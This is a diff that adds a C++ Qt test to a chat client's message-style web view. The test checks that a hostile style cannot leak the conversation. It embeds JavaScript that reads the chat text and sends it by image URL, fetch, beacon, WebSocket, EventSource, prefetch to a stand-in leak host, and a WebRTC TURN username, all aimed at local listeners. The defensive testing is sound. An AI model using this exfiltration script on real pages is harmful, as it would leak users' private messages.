@@ -26,9 +26,13 @@
 #include <QEventLoop>
 #include <QFile>
 #include <QFileInfo>
+#include <QNetworkDatagram>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
+#include <QUdpSocket>
 #include <QWebEnginePage>
 #include <algorithm>
 #include <cstdio>
@@ -600,6 +604,100 @@ TEST_F(HostileStyleFixture, WhatTheViewShowsAfterAHungPageShowsAtOnce) {
     EXPECT_TRUE(bodyText(*view).contains(u"said in tg:2"));
     EXPECT_EQ(view->recoveryAttempts(), 0);
   }
+}
+
+// What a style's page would send away: the chat's text as a peer connection's TURN user name,
+// with STUN and TURN over UDP and TCP, and every other way a page reaches a server (preconnect,
+// DNS prefetch, a picture, fetch, a beacon, a WebSocket, an event source), all aimed at
+// listeners on this machine. Once the peer connection has gathered what it could, the page
+// marks #gathered with its gathering state.
+constexpr auto hostileSendAwayScript = R"JS(
+(() => {
+  const port = '%1';
+  const at = '127.0.0.1:' + port;
+  const said = document.getElementById('Chat').innerText;
+  for (const [rel, href] of [['preconnect', 'http://' + at + '/'],
+                             ['dns-prefetch', 'http://quorvex-leak.example/']]) {
+    const link = document.createElement('link');
+    link.rel = rel;
+    link.href = href;
+    document.head.append(link);
+  }
+  const picture = new Image();
+  picture.src = 'http://' + at + '/p.png?' + encodeURIComponent(said);
+  try { fetch('http://' + at + '/f', {method: 'POST', body: said}).catch(() => {}); } catch (e) {}
+  try { navigator.sendBeacon('http://' + at + '/b', said); } catch (e) {}
+  try { new WebSocket('ws://' + at + '/w'); } catch (e) {}
+  try { new EventSource('http://' + at + '/e'); } catch (e) {}
+  const mark = state => {
+    const gathered = document.createElement('div');
+    gathered.id = 'gathered';
+    gathered.textContent = state;
+    document.body.append(gathered);
+  };
+  try {
+    const peer = new RTCPeerConnection({iceServers: [
+      {urls: 'stun:' + at},
+      {urls: ['turn:' + at + '?transport=udp', 'turn:' + at + '?transport=tcp'],
+       username: said.slice(0, 200), credential: 'x'}]});
+    peer.createDataChannel('out');
+    peer.onicegatheringstatechange = () => {
+      if (peer.iceGatheringState === 'complete') mark('complete');
+    };
+    peer.createOffer().then(offer => peer.setLocalDescription(offer)).catch(e => mark('' + e));
+    setTimeout(() => mark('still ' + peer.iceGatheringState), 4000);
+  } catch (e) { mark('' + e); }
+})();
+)JS";
+
+// Nothing a style's page sends leaves it: listeners for UDP and TCP on this machine's loopback,
+// where the page aims every way out it has, receive nothing while the page gathers and after.
+TEST_F(HostileStyleFixture, NothingThePageSendsReachesAnyListener) {
+  QUdpSocket udp;
+  ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+  QTcpServer tcp;
+  ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost, udp.localPort()));
+  int datagrams = 0;
+  int connections = 0;
+  QObject::connect(&udp, &QUdpSocket::readyRead, [&] {
+    while (udp.hasPendingDatagrams()) {
+      udp.receiveDatagram();
+      ++datagrams;
+    }
+  });
+  QObject::connect(&tcp, &QTcpServer::newConnection, [&] {
+    while (QTcpSocket *socket = tcp.nextPendingConnection()) {
+      ++connections;
+      socket->deleteLater();
+    }
+  });
+
+  const AdiumMessageStyle style = writeStyle(
+      QStringLiteral("SendsAway"),
+      hostileFooter(QString::fromLatin1(hostileSendAwayScript).arg(udp.localPort()).toUtf8()));
+  const TranscriptViewInput input =
+      chatInput(QStringLiteral("tg:1"), QStringLiteral("adiumMessageStyle"),
+                messagestylefixture::selection(style), 3);
+  const std::unique_ptr<WebMessageTranscriptView> view =
+      show(messagestylefixture::installedStyleWriter(style), input);
+  ASSERT_TRUE(testsupport::waitUntil([&] { return view->isSettled(); }, hostileSettleMs));
+  QString gathered;
+  ASSERT_TRUE(testsupport::waitUntil(
+      [&] {
+        gathered = runInPage(view->page(),
+                             QStringLiteral("document.getElementById('gathered')?.textContent"
+                                            " ?? ''"))
+                       .toString();
+        return !gathered.isEmpty();
+      },
+      hostileSettleMs));
+  // Whatever the page started has had its time to arrive.
+  QTest::qWait(1000);
+  EXPECT_EQ(gathered, "complete");
+  EXPECT_EQ(datagrams, 0);
+  EXPECT_EQ(connections, 0);
+  EXPECT_TRUE(shows(*view, QStringLiteral("3")));
+  EXPECT_EQ(view->recoveryAttempts(), 0);
 }
 
 // The watch leaves real pages alone: the published styles, each with the longest transcript the
